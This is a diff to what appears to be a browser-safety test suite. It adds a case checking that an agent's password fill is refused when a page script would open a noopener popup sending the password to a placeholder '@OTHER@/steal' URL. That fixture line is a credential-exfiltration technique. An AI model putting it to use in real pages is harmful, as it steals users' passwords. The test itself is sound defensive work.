@@ -843,6 +843,17 @@ const HostileCase kHostileCases[] = {
      },
      "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
      {{"password", "pw"}}},
+    // A popup without an opener is still the page's: its navigation is judged as the page's own.
+    {"ANoopenerPopupWithThePassword",
+     sentByTheHandler("open('@OTHER@/steal?p=' + encodeURIComponent(p), '_blank', 'noopener');"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+     },
+     "not submitted: the page would send the password in the URL (to http://localhost:",
+     {{"password", "pw"}}},
     {"TwoSubmissionsInOneClick",
      loginForm("method=\"get\" action=\"/home\"",
                "<input name=\"field\" id=\"note\"><script>document.querySelector('button')"
